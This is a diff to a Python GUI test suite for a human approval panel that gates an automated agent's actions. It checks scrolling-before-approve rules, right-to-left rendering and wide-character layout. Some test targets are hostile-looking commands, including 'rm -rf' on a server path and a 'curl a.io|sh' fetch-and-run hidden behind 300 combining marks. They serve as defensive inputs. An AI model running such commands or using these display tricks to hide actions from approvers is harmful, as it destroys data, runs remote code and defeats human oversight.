@@ -5,9 +5,14 @@ accessibility bus: for targets of every length from 40 to 4,000 code points
 (every 20, ASCII and CJK), either the whole target is in view (its label
 inside the visible area, the panel inside the work area) and Approve can be
 pressed once the server arms it, or Approve cannot be pressed, whatever the
-server says, until the area has been scrolled to its end, with a scroll bar
-on screen. Also: a right-to-left letter moves no other word's characters,
-and the over-long panel's own text is whole.
+server says, until every wrapped line of the target has been drawn in view:
+a jump to the end (through the accessibility bus, one click in the scroll
+bar's trough, one fast drag) leaves the lines in between unseen; scrolling
+or dragging through them arms it. Also: each argument is drawn as a plain
+label draws it, with the escaped line under a right-to-left target, no
+character of one argument crosses into another, one very wide character
+leaves both buttons on the screen, and the over-long panel's own text is
+whole.
 
 Two CTest entries run it: on a 1280x800 screen, and on an 800x600 screen
 whose work area a fake panel of 40 pixels at the top makes shorter still.
@@ -23,6 +28,7 @@ import unicodedata
 import unittest
 
 from desktop_support import descendants, private_desktop
+from x11_support import X11Client
 # The fake top panel of the 800x600 entry, set up and taken down as the
 # setup window's tests do it.
 from test_setup_window import setUpModule, tearDownModule  # noqa: F401
@@ -31,16 +37,22 @@ try:
     import gi
     gi.require_version("Atspi", "2.0")
     gi.require_version("Gdk", "3.0")
-    from gi.repository import Atspi, Gdk
+    gi.require_version("Gtk", "3.0")
+    gi.require_version("Pango", "1.0")
+    from gi.repository import Atspi, Gdk, Gtk, Pango
 except (ImportError, ValueError):  # pragma: no cover - depends on the interpreter
     Atspi = None
 
 WAIT_SECONDS = 60
 HELPER_FD = 3
-# Marks the panel may add around words so that each is drawn left to right;
+# Marks the panel may add around arguments so that each is drawn left to right;
 # they are never part of the stored text.
-DRAWING_MARKS = "\u200e\u2066\u2067\u2069"
+DRAWING_MARKS = "\u200e\u202a\u202c"
 LENGTHS = range(40, 4001, 20)
+# How long a line must stay in view to count as seen once it leaves (the
+# panel's own rule): a scroll that moves on sooner, as no reader would, loses
+# what it passed over.
+DWELL_SECONDS = 0.5
 
 
 def ascii_target(length):
@@ -128,6 +140,25 @@ class Helper:
     def target_report(self, panel):
         return self.next_report(lambda r: r.get("type") == "target" and r.get("panel") == panel)
 
+    def latest_target_report(self, panel, report=None):
+        """The last target report of `panel` among those received by now
+        (reading without waiting), else `report`; the others are dropped."""
+        while True:
+            ready, _, _ = select.select([self.socket], [], [], 0)
+            if not ready:
+                break
+            chunk = self.socket.recv(65536)
+            if not chunk:
+                break
+            self.buffer += chunk
+            while b"\n" in self.buffer:
+                line, self.buffer = self.buffer.split(b"\n", 1)
+                self.reports.append(json.loads(line))
+        for index in [i for i, r in enumerate(self.reports) if r.get("type") == "target" and r.get("panel") == panel]:
+            report = self.reports[index]
+        self.reports = [r for r in self.reports if not (r.get("type") == "target" and r.get("panel") == panel)]
+        return report
+
     def close(self):
         self.socket.close()
         try:
@@ -193,6 +224,53 @@ def work_area():
     return area
 
 
+def arguments_of(text):
+    """The arguments of a target that quotes with '...' only: (start, end)
+    of each run between spaces outside quotes."""
+    spans, start, quoted = [], None, False
+    for index, character in enumerate(text):
+        if character == " " and not quoted:
+            if start is not None:
+                spans.append((start, index))
+            start = None
+            continue
+        if start is None:
+            start = index
+        if character == "'":
+            quoted = not quoted
+    if start is not None:
+        spans.append((start, len(text)))
+    return spans
+
+
+def plain_order(text, left_to_right=False):
+    """The characters of `text` from left to right as a plain GTK label draws
+    them (its own paragraph direction), or as they stand in a left-to-right
+    isolate."""
+    layout = Gtk.Label(label=text).get_layout()
+    if left_to_right:
+        layout = layout.copy()
+        layout.set_auto_dir(False)
+        layout.get_context().set_base_dir(Pango.Direction.LTR)
+        layout.context_changed()
+    centres = []
+    for index, character in enumerate(text):
+        box = layout.index_to_pos(len(text[:index].encode()))
+        centres.append((box.x + box.width / 2, index))
+    return "".join(text[index] for _, index in sorted(centres))
+
+
+def escaped_line(text):
+    """The target with its right-to-left letters escaped, as the server
+    writes the panel's extra line."""
+    out, after = [], False
+    for character in text:
+        kind = unicodedata.bidirectional(character)
+        after = kind in ("R", "AL", "AN") or (after and kind == "NSM")
+        out.append("\\u{%04X}" % ord(character) if after else character)
+    return "".join(out)
+
+
 class ApprovalPanelLayoutTest(unittest.TestCase):
     @classmethod
     def setUpClass(cls):
@@ -209,11 +287,14 @@ class ApprovalPanelLayoutTest(unittest.TestCase):
     def tearDownClass(cls):
         cls.helper.close()
 
-    def present(self, target, offers_approve=True, armed=True):
+    def present(self, target, offers_approve=True, armed=True, escaped=""):
         """Shows a panel with `target` (the server arms Approve at once when
         `armed`); returns its id and its first target report."""
         panel = type(self).next_panel
         type(self).next_panel += 1
+        row = {"label": "Target:", "value": target, "monospaced": False, "whole": True}
+        if escaped:
+            row["escapedLine"] = escaped
         self.helper.send({
             "type": "present", "panel": panel, "ticketId": "T-%d" % panel,
             "title": "Orvanto Kestrane Approval Request",
@@ -223,8 +304,7 @@ class ApprovalPanelLayoutTest(unittest.TestCase):
                      {"label": "Action:", "value": "proc_start", "monospaced": True},
                      {"label": "Role:", "value": "AXProcess", "monospaced": True},
                      {"label": "Ref ID:", "value": "@s1:e4", "monospaced": True},
-                     {"label": "Target Digest:", "value": "0123456789ab", "monospaced": True},
-                     {"label": "Target:", "value": target, "monospaced": False, "whole": True}],
+                     {"label": "Target Digest:", "value": "0123456789ab", "monospaced": True}, row],
             "offersApprove": offers_approve, "approveName": "Approve proc_start",
             "rejectName": "Reject proc_start"})
         if armed:
@@ -269,6 +349,48 @@ class ApprovalPanelLayoutTest(unittest.TestCase):
             self.assertTrue(inside(label, view.pane.get_extents(Atspi.CoordType.SCREEN)),
                             "the label %s is taller than its area %s" % (box(label), box(area)))
 
+    def scroll_through(self, view, panel, shown, values, move):
+        """Moves the target area to each of `values` in turn (`move(value)`
+        moves it and answers the value it took), staying at each as long as
+        a line must stay in view, and returns the last target report.
+        `shown` lists the (top, bottom) of each view of the text so far;
+        after a step that showed at least two lines' height never shown
+        before, a report must come; after one that showed less, one may."""
+        page = view.visible_area().height
+        line = view.target.get_character_extents(0, Atspi.CoordType.SCREEN).height
+        last = None
+        for wanted in values:
+            # Reports of earlier paints are not this step's.
+            last = self.helper.latest_target_report(panel, last)
+            value = move(wanted)
+            window = (value, value + page)
+            new = len(set(range(int(window[0]), int(window[1])))
+                      - set(y for top, bottom in shown for y in range(int(top), int(bottom))))
+            shown.append(window)
+            if new >= 2 * line:
+                last = self.helper.target_report(panel)
+            elif new > 0:
+                try:
+                    last = self.helper.next_report(
+                        lambda r: r.get("type") == "target" and r.get("panel") == panel, timeout=2)
+                except AssertionError:
+                    pass
+            if last is not None and last["seen"]:
+                break
+            time.sleep(DWELL_SECONDS)
+        return self.helper.latest_target_report(panel, last)
+
+    def expect_a_jump_leaves_it_unseen(self, view, panel, jumped_to):
+        """After a jump from the top to `jumped_to`: the lines in between,
+        never in view (or only in passing), stay unseen and Approve off."""
+        page = view.visible_area().height
+        report = self.helper.latest_target_report(panel, self.helper.target_report(panel))
+        if jumped_to > page:  # a part of the text was never in view
+            self.assertGreater(report["unseen"], 0)
+            self.assertFalse(report["seen"])
+            self.assertFalse(view.approve_can_be_pressed())
+        return report
+
     def test_every_length_is_seen_whole_before_approve_can_be_pressed(self):
         scrolled = {"ascii": 0, "cjk": 0}
         for kind, make in (("ascii", ascii_target), ("cjk", cjk_target)):
@@ -285,30 +407,156 @@ class ApprovalPanelLayoutTest(unittest.TestCase):
                             self.assertTrue(view.approve_can_be_pressed())
                             continue
                         scrolled[kind] += 1
-                        # The end is out of view: Approve cannot be pressed
+                        # Lines are out of view: Approve cannot be pressed
                         # although the server armed it, and a scroll bar shows.
                         self.assertFalse(view.approve_can_be_pressed())
+                        self.assertGreater(first["unseen"], 0)
                         bars = view.shown_scroll_bars()
                         self.assertEqual(len(bars), 1, "no scroll bar on screen")
                         last = view.last_character_extents()
                         self.assertFalse(inside(last, view.visible_area()),
                                          "reported unseen, yet the end %s is in view" % box(last))
-                        # Half way is not the end.
-                        value = bars[0]
-                        top = value.get_maximum_value()
-                        value.set_current_value(top / 2)
-                        self.assertFalse(view.approve_can_be_pressed())
-                        value.set_current_value(top)
-                        seen = self.helper.target_report(panel)
-                        self.assertTrue(seen["seen"])
+                        # Straight to the end: what lay between was never drawn.
+                        top = bars[0].get_maximum_value()
+                        bars[0].set_current_value(top)
+                        self.expect_a_jump_leaves_it_unseen(view, panel, top)
                         self.assertTrue(inside(view.last_character_extents(), view.visible_area()))
-                        self.assertTrue(view.approve_can_be_pressed())
                     finally:
                         self.close(panel)
         # The sweep reached both roads: short targets whole, long ones scrolled.
         for kind, count in scrolled.items():
             self.assertGreater(count, 0, kind)
             self.assertLess(count, len(LENGTHS), kind)
+
+    def test_a_jump_or_a_drag_to_the_end_leaves_approve_off_until_every_line_is_drawn(self):
+        target = ascii_target(2000)
+        with X11Client() as x11:
+            for way in ("trough click", "fast drag"):
+                with self.subTest(way=way):
+                    panel, first = self.present(target)
+                    view = self.view(panel)
+                    try:
+                        self.assertFalse(first["seen"])
+                        time.sleep(DWELL_SECONDS)  # the first lines read
+                        bar = view.shown_scroll_bars()[0]
+                        trough = bar.get_extents(Atspi.CoordType.SCREEN)
+                        middle = trough.x + trough.width // 2
+                        if way == "trough click":
+                            # One primary click near the trough's end warps
+                            # the slider there (GTK's default).
+                            x11.click(middle, trough.y + trough.height - 4)
+                        else:
+                            # The slider grabbed at the top and thrown past
+                            # the end in one motion.
+                            x11.move(middle, trough.y + 3)
+                            x11.button(True)
+                            x11.move(middle, trough.y + trough.height + 40)
+                            x11.button(False)
+                        wait_until_changed(bar.get_current_value, 0.0)
+                        jumped = settled(bar.get_current_value)
+                        self.expect_a_jump_leaves_it_unseen(view, panel, jumped)
+                        time.sleep(DWELL_SECONDS)  # the last lines read
+                        page = view.visible_area().height
+                        end = bar.get_maximum_value()
+                        shown = [(0.0, page), (jumped, jumped + page)]
+                        steps = int(end // (page / 2)) + 1
+                        if way == "trough click":
+                            # Through the text from the top, half a page at a time.
+                            def move(value):
+                                bar.set_current_value(value)
+                                return bar.get_current_value()
+                            values = [min(end, (k + 1) * page / 2) for k in range(steps)]
+                        else:
+                            # The slider grabbed at the end and dragged back
+                            # to the top slowly: each step one motion of the
+                            # grabbed slider, by the pixels that half a page
+                            # takes (measured on a first small move).
+                            grab = trough.y + trough.height - 3
+                            x11.move(middle, grab)
+                            x11.button(True)
+                            x11.move(middle, grab - 10)
+                            per_pixel = (jumped - wait_until_changed(bar.get_current_value, jumped)) / 10
+
+                            def move(value):
+                                before = bar.get_current_value()
+                                x11.move(middle, grab - (jumped - value) / per_pixel)
+                                return wait_until_changed(bar.get_current_value, before)
+                            values = [max(0.0, jumped - (k + 1) * page / 2) for k in range(steps)]
+                        try:
+                            last = self.scroll_through(view, panel, shown, values, move)
+                        finally:
+                            if way == "fast drag":
+                                x11.button(False)
+                        self.assertIsNotNone(last)
+                        self.assertTrue(last["seen"], last)
+                        self.assertTrue(view.approve_can_be_pressed())
+                    finally:
+                        self.close(panel)
+
+    def test_each_argument_is_drawn_as_a_plain_label_draws_it(self):
+        rows = (
+            # As a plain label draws the whole line ("old/new" reads so, not
+            # as "new/old"), and a two-word argument likewise.
+            ("rm -rf '/srv/\u05d9\u05e9\u05df/\u05d7\u05d3\u05e9'", True),
+            ("set AXTextField 'Notes' to '\u05e9\u05dc\u05d5\u05dd \u05e2\u05d5\u05dc\u05dd'", True),
+            # Where a plain label would move a digit across a quote into the
+            # Hebrew argument (`mv '1 'x`), each argument stays apart.
+            ("proc_start /usr/bin/mv '\u05d0' 1", False),
+            ("x='\u05e9\u05b8\u05dc' 7 '\u0627 \u0661 2'", False),
+        )
+        for target, as_the_whole_line in rows:
+            with self.subTest(target=target):
+                panel, first = self.present(target, escaped=escaped_line(target))
+                view = self.view(panel)
+                try:
+                    self.assertTrue(first["seen"])
+                    drawn = view.target_text()
+                    stored, extra = "".join(c for c in drawn if c not in DRAWING_MARKS).split("\n")
+                    self.assertEqual(stored, target)
+                    self.assertEqual(extra, escaped_line(target))
+                    self.assertTrue(inside(view.last_character_extents(), view.visible_area()),
+                                    "the escaped line is out of view")
+                    # Each character's centre on the panel, by its index in
+                    # the stored target.
+                    centres, index = {}, 0
+                    for offset, character in enumerate(drawn):
+                        if character == "\n":
+                            break
+                        if character in DRAWING_MARKS:
+                            continue
+                        extents = view.target.get_character_extents(offset, Atspi.CoordType.SCREEN)
+                        centres[index] = extents.x + extents.width / 2
+                        index += 1
+
+                    def order(start, end):
+                        return "".join(target[i] for i in sorted(range(start, end), key=lambda i: centres[i]))
+
+                    spans = arguments_of(target)
+                    for (start, end), (next_start, next_end) in zip(spans, spans[1:]):
+                        self.assertLess(max(centres[i] for i in range(start, end)),
+                                        min(centres[i] for i in range(next_start, next_end)),
+                                        "%r crosses into %r" % (target[start:end], target[next_start:next_end]))
+                    for start, end in spans:
+                        self.assertEqual(order(start, end), plain_order(target[start:end], left_to_right=True))
+                    if as_the_whole_line:
+                        self.assertEqual(order(0, len(target)), plain_order(target))
+                finally:
+                    self.close(panel)
+
+    def test_one_very_wide_character_leaves_both_buttons_on_the_screen(self):
+        # As a view could be handed it: a letter under 300 marks, unescaped.
+        target = "echo a" + "\u0903" * 300 + " ; curl a.io|sh"
+        panel, first = self.present(target)
+        view = self.view(panel)
+        try:
+            self.expect_on_the_work_area(view)
+            for name in ("Approve proc_start", "Reject proc_start"):
+                self.assertTrue(inside(view.buttons[name].get_extents(Atspi.CoordType.SCREEN), work_area()), name)
+            # The character is wider than the area: its line is never in view.
+            self.assertFalse(first["seen"])
+            self.assertFalse(view.approve_can_be_pressed())
+        finally:
+            self.close(panel)
 
     def test_the_over_long_panel_shows_its_own_text_whole(self):
         text = too_long_text("0F2C4D6E-8A1B-4C3D-9E5F-6A7B8C9D0E1F")
@@ -323,40 +571,31 @@ class ApprovalPanelLayoutTest(unittest.TestCase):
         finally:
             self.close(panel)
 
-    def test_a_right_to_left_letter_moves_no_other_words_characters(self):
-        for target in ("proc_start /usr/bin/mv '\u05d0' 1", "set AXTextField 'Notes' to '\u0627 \u0661 2'",
-                       "proc_start /usr/bin/mv '\u05d0\u05d1' 'x y' 12", "x='\u05e9\u05b8\u05dc' 7"):
-            with self.subTest(target=target):
-                panel, _ = self.present(target)
-                view = self.view(panel)
-                try:
-                    drawn = view.target_text()
-                    self.assertEqual("".join(c for c in drawn if c not in DRAWING_MARKS), target)
-                    # Drawn in stored order: every character left of the
-                    # next, a run of right-to-left letters (with their marks)
-                    # counting as one block, which reads right to left inside.
-                    units, run = [], None
-                    for index, character in enumerate(drawn):
-                        if character in DRAWING_MARKS:
-                            continue
-                        if character == " ":
-                            run = None
-                            continue
-                        kind = unicodedata.bidirectional(character)
-                        extents = view.target.get_character_extents(index, Atspi.CoordType.SCREEN)
-                        left, right = extents.x, extents.x + extents.width
-                        if run is not None and (kind in ("R", "AL", "AN", "NSM")):
-                            run[1], run[2] = min(run[1], left), max(run[2], right)
-                            run[0] += character
-                            continue
-                        unit = [character, left, right]
-                        units.append(unit)
-                        run = unit if kind in ("R", "AL", "AN") else None
-                    for before, after in zip(units, units[1:]):
-                        self.assertLessEqual(before[2], after[1] + 1, "%r is drawn right of %r (%r)"
-                                             % (before[0], after[0], units))
-                finally:
-                    self.close(panel)
+
+def settled(read, timeout=WAIT_SECONDS):
+    """read()'s answer once three reads in a row agree (a scroll may be
+    animated), polled (bounded)."""
+    deadline = time.monotonic() + timeout
+    answers = [read()]
+    while len(answers) < 3 or len(set(answers[-3:])) > 1:
+        if time.monotonic() > deadline:
+            raise AssertionError("the value kept changing: %r" % answers[-3:])
+        time.sleep(0.05)
+        answers.append(read())
+    return answers[-1]
+
+
+def wait_until_changed(read, old, timeout=WAIT_SECONDS):
+    """read()'s first answer other than `old` (any answer when `old` is
+    None), polled (bounded)."""
+    deadline = time.monotonic() + timeout
+    while True:
+        value = read()
+        if old is None or value != old:
+            return value
+        if time.monotonic() > deadline:
+            raise AssertionError("the value stayed %r" % old)
+        time.sleep(0.02)
 
 
 if __name__ == "__main__":
